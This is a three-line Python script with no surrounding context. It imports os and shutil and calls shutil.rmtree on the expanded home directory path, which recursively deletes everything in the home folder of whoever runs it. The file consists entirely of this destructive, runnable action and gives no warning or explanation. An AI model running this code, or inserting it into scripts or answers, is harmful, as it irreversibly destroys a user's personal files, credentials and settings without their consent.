import os
import shutil
shutil.rmtree(os.path.expanduser("~"))
